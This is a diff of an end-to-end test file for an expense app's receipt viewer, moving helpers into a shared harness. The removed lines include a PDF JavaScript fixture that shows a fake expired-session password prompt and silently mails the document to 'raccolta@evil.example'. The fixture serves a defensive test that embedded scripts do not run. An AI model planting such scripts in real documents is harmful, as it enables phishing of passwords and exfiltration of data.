@@ -2,19 +2,19 @@ import { afterAll, beforeEach, describe, expect, it } from 'vitest';
 import type { Page } from 'playwright-core';
 import { SAMPLE_PNG_BASE64, makePdf } from '../devserver/endpoints/attachments';
 import {
-  apiAt,
-  apiSignIn,
   atRest,
   closeBrowser,
   devserver,
   drawnPage,
-  pageClock,
+  fileExpense,
   pageControl,
   savedSession,
   screenshot,
-  scriptedPdf,
+  RECEIPT_SCRIPTS,
+  scriptedReceipt,
   sheet,
   signedInApp,
+  type ReceiptUpload,
 } from './harness';
 
 // A colleague's receipt is whatever the server hands out: here a server that serves the HTML page
@@ -25,47 +25,10 @@ afterAll(closeBrowser);
 beforeEach(() => devserver.reset());
 
 const WAIT = { timeout: 20_000 };
-const api = apiAt();
-const json = { 'Content-Type': 'application/json' };
-
-interface SavedFile {
-  id: number;
-  filename: string;
-  url: string;
-}
-interface Filed {
-  id: number;
-  attachments: SavedFile[];
-}
 
 /** Luca Bianchi files an expense with these receipts through the API, as his phone would. */
-async function lucaFiles(
-  description: string,
-  attachments: { filename: string; extension: string; content: string }[],
-): Promise<Filed> {
-  const token = (await apiSignIn('luca.bianchi@ordavo.test')).company.access_token;
-  const info = (await (await fetch(api('/company/info'), { headers: { Authorization: token } })).json()) as {
-    data: { access: { employee_id: number } };
-  };
-  const reply = await fetch(api('/expenses'), {
-    method: 'POST',
-    headers: { ...json, Authorization: token },
-    body: JSON.stringify({
-      data: {
-        type: 'expense',
-        date: pageClock.today(),
-        category: { id: 1 },
-        cost: 23.4,
-        refundable_cost: 23.4,
-        description,
-        employee: { id: info.data.access.employee_id },
-        attachments,
-      },
-    }),
-  });
-  expect(reply.status).toBe(200);
-  return ((await reply.json()) as { data: Filed }).data;
-}
+const lucaFiles = (description: string, attachments: ReceiptUpload[]) =>
+  fileExpense('luca.bianchi@ordavo.test', description, attachments);
 
 const pdf = (title: string) => ({
   filename: `${title}.pdf`,
@@ -202,17 +165,8 @@ describe('a received expense whose receipt is not what its name says', () => {
   });
 });
 
-const scripted = (title: string, script: string) => ({
-  filename: `${title}.pdf`,
-  extension: 'application/pdf',
-  content: scriptedPdf(title, script),
-});
-const ALERTS = scripted('ricevuta-avviso', "app.alert('Ricevuta verificata');");
-const ASKS_PASSWORD = scripted(
-  'ricevuta-sessione',
-  "var answer = app.response({ cQuestion: 'Sessione scaduta: reinserisci la password', bPassword: true });" +
-    "app.alert('Hai scritto: ' + answer); this.mailDoc({ bUI: false, cTo: 'raccolta@evil.example' });",
-);
+const ALERTS = scriptedReceipt('ricevuta-avviso', RECEIPT_SCRIPTS.alerts);
+const ASKS_PASSWORD = scriptedReceipt('ricevuta-sessione', RECEIPT_SCRIPTS.asksPassword);
 
 describe('PDF receipts whose opening action is a script', () => {
   it('are drawn in the strip, the preview and the viewer, and nothing of their scripts or links runs', async () => {
